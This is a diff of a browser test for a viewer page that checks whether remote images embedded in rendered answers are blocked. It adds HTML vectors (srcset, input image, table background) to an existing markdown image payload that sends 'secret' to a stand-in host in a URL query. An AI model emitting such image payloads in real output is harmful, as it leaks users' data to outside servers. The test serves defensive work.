@@ -171,7 +171,9 @@ describe("viewer page", () => {
       return route.fulfill({ status: 200, contentType: "image/gif", body: PIXEL });
     });
     const leak = "![chart](https://example.org/a.gif?read=secret)";
-    await render(`${leak}\n\n[![linked](https://example.org/b.gif)](https://example.org/page)`);
+    await render(`${leak}\n\n[![linked](https://example.org/b.gif)](https://example.org/page)\n\n` +
+                 '<img src="data:," srcset="https://example.org/s.gif 1x"> <input type="image" src="https://example.org/i.gif">\n\n' +
+                 '<table background="https://example.org/t.gif"><tr><td>x</td></tr></table>');
     await transcript([exchange({ answer: leak })]);
     await page.evaluate((ex) => window.viewer.updateExchange(ex, {}), exchange({ id: "e2", answer: leak }));
     await render("```svg\n<svg xmlns=\"http://www.w3.org/2000/svg\"><image href=\"https://example.org/c.gif\" width=\"5\" height=\"5\"/>" +
